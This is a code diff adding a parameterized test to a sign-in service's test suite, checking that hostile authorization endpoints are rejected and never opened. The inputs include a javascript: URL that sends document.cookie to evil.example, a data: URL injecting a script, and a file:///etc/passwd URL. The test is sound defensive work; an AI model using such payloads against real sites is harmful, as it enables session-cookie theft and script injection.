@@ -147,6 +147,19 @@ describe('the attempt sent to the server and the browser', () => {
     expect(s.transport.requestsTo(PENDING_URL)).toHaveLength(0);
   });
 
+  it.each(['javascript:fetch("//evil.example/"+document.cookie)//', 'data:text/html,<script>alert(1)</script>', 'file:///etc/passwd'])(
+    'an authorization endpoint %s is never opened',
+    async (endpoint) => {
+      const s = setUp();
+      s.routes.config = () => ({ status: 200, data: { client_id: 'c', authorization_endpoint: endpoint } });
+      const error = await s.service.signIn().catch((e: unknown) => e);
+      expect(error).toBeInstanceOf(Error);
+      expect(error).not.toBeInstanceOf(TelegramAuthException);
+      expect(s.links.opened).toHaveLength(0);
+      expectAllReleased(s);
+    },
+  );
+
   it('a refused registration ends the attempt before the browser opens', async () => {
     const s = setUp();
     s.routes.pending = () => ({ status: 400, data: { error: 'redirect_uri is not allowed' } });
